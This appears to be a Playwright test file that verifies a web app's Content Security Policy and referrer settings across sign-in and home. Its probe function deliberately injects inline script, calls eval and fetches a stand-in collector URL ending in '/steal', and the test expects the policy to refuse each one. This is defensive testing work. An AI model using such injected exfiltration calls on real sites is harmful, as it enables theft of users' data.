import { createHash } from 'node:crypto';
import type { Page } from '@playwright/test';
import { test, expect } from './support/fixtures';
import { allowDeviceLocation, expectHome } from './support/home_navigation';
import { expectIconButtonsNamedByTooltip, expectNoSeriousA11yViolations } from './support/axe';
import { serveLocalMapTiles } from './support/map_tiles';

type Reports = { events: string[]; console: string[] };

/**
 * Collects every policy violation the page reports, as events and as
 * console lines of any level.
 */
async function watchPolicyReports(page: Page): Promise<() => Promise<Reports>> {
  const consoleLines: string[] = [];
  page.on('console', (message) => {
    if (/Content Security Policy|Refused to/i.test(message.text()))
      consoleLines.push(message.text());
  });
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { policyViolations: string[] }).policyViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) => {
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
  return async () => ({
    events: await page.evaluate(
      () => (window as unknown as { policyViolations: string[] }).policyViolations,
    ),
    console: consoleLines,
  });
}

function policyOf(html: string): string {
  return /<meta http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html)?.[1] ?? '';
}

/** The hash sources of the page's inline elements of one kind, over their text as written. */
function inlineHashes(html: string, element: 'script' | 'style'): string[] {
  const pattern =
    element === 'script'
      ? /<script\b(?![^>]*\bsrc=)[^>]*>([\s\S]*?)<\/script>/gi
      : /<style\b[^>]*>([\s\S]*?)<\/style>/gi;
  return [...html.matchAll(pattern)].map(
    (match) => `'sha256-${createHash('sha256').update(match[1]!).digest('base64')}'`,
  );
}

test('the built page carries its policy and no referrer, and sign-in and home run without a violation', async ({
  page,
}) => {
  await allowDeviceLocation(page.context());
  const reports = await watchPolicyReports(page);
  const referrers: string[] = [];
  // What the page itself sends (style sheets' own font requests follow the
  // style sheet's policy, which only the server's header sets).
  page.on('request', async (request) => {
    if (request.resourceType() === 'font') return;
    const referer = (await request.allHeaders())['referer'];
    if (referer) referrers.push(`${request.url()} <- ${referer}`);
  });

  const html = await (await page.request.get('/')).text();
  const policy = policyOf(html);
  // One inline script (the head's early fetch of home) and the first paint's styles, each
  // allowed by its own hash and nothing else inline.
  const scripts = inlineHashes(html, 'script');
  const styles = inlineHashes(html, 'style');
  expect(scripts).toHaveLength(1);
  expect(styles).toHaveLength(1);
  expect(policy).toContain(`script-src 'self' ${scripts[0]};`);
  expect(policy).toContain(`style-src 'self' ${styles[0]};`);
  expect(policy).toContain("img-src 'self' https: data: blob:;");
  expect(policy).toContain("worker-src 'self';");
  expect(policy).not.toContain('unsafe');
  expect(html).toContain('<meta name="referrer" content="no-referrer" />');
  expect(html).not.toMatch(/<link[^>]*rel="stylesheet"/);

  await page.goto('/');
  await expect(page.getByRole('heading', { name: 'Welcome back' })).toBeVisible();
  await waitForFonts(page);
  await expectNoSeriousA11yViolations(page);
  await expectIconButtonsNamedByTooltip(page);
  await page.getByLabel('Email o mobile number').fill('juan@example.com');
  await page.getByLabel('Password', { exact: true }).fill('password123');
  await page.getByRole('button', { name: 'LOGIN' }).click();
  await expectHome(page);
  await page.waitForLoadState('networkidle');
  await expectNoSeriousA11yViolations(page);
  await expectIconButtonsNamedByTooltip(page);
  // Started again with the session stored: the head script runs, allowed by its hash.
  await page.reload();
  await expectHome(page);
  await expect(page.locator('link[rel="modulepreload"][href*="/home_page-"]')).toHaveCount(1);
  await page.waitForLoadState('networkidle');

  expect(await reports()).toEqual({ events: [], console: [] });
  expect(referrers).toEqual([]);
});

async function waitForFonts(page: Page): Promise<void> {
  await page.evaluate(() => document.fonts.ready.then(() => undefined));
}

test('the policy refuses inline script, eval and foreign connections, and lets the app load tiles, pictures and styles', async ({
  page,
  harness,
}) => {
  harness.allowConsoleErrors(/Content Security Policy|Refused to/i);
  const reports = await watchPolicyReports(page);
  const tiles = await serveLocalMapTiles(page);
  await page.goto('/');
  await expect(page.getByRole('heading', { name: 'Welcome back' })).toBeVisible();

  // The probe runs as a script of the app's own origin, as injected code would
  // (code evaluated by the test driver is exempt from the eval rule).
  await page.route('**/__e2e/policy-probe.js', (route) =>
    route.fulfill({ contentType: 'text/javascript', body: `window.policyProbe = (${probe})();` }),
  );
  await page.evaluate(() => {
    const script = document.createElement('script');
    script.src = '/__e2e/policy-probe.js';
    document.head.append(script);
  });
  await page.waitForFunction(() => 'policyProbe' in window);
  const outcome = await page.evaluate(
    () => (window as unknown as { policyProbe: Promise<unknown> }).policyProbe,
  );
  expect(outcome).toEqual({
    inlineRan: false,
    evalRan: false,
    foreign: 'refused',
    tileImage: 'loaded',
    tileFetch: 'sent',
    dataImage: 'loaded',
    blobImage: 'loaded',
    styleSet: true,
  });
  const { events } = await reports();
  expect(events).toEqual(
    expect.arrayContaining([
      expect.stringMatching(/^script-src-elem inline/),
      expect.stringMatching(/^script-src eval/),
      expect.stringMatching(/^connect-src https:\/\/collector\.zu-check\.invalid/),
    ]),
  );
  expect(events).toHaveLength(3);
  expect(tiles).toHaveLength(2);
});

/** What the page may and may not do; runs in the page as the app's own script. */
async function probe() {
  const inline = document.createElement('script');
  inline.textContent = 'window.inlineRan = true;';
  document.head.append(inline);
  let evalRan = false;
  try {
    evalRan = (0, eval)('true') as boolean;
  } catch {
    evalRan = false;
  }
  const foreign = await fetch('https://collector.zu-check.invalid/steal', { mode: 'no-cors' }).then(
    () => 'sent',
    () => 'refused',
  );
  const load = (src: string) =>
    new Promise<string>((resolve) => {
      const image = new Image();
      image.onload = () => resolve('loaded');
      image.onerror = () => resolve('refused');
      image.src = src;
    });
  const tiles = 'https://tile.openstreetmap.org/3/4/2.png';
  const tileFetch = await fetch(tiles).then(
    () => 'sent',
    () => 'refused',
  );
  const svg = '<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"/>';
  const blob = URL.createObjectURL(new Blob([svg], { type: 'image/svg+xml' }));
  // As React and Leaflet place and size elements.
  const styled = document.createElement('div');
  styled.style.transform = 'translate3d(12px, 0, 0)';
  document.body.append(styled);
  return {
    inlineRan: (window as unknown as { inlineRan?: boolean }).inlineRan === true,
    evalRan,
    foreign,
    tileImage: await load(tiles),
    tileFetch,
    dataImage: await load(`data:image/svg+xml,${encodeURIComponent(svg)}`),
    blobImage: await load(blob),
    styleSet: getComputedStyle(styled).transform !== 'none',
  };
}
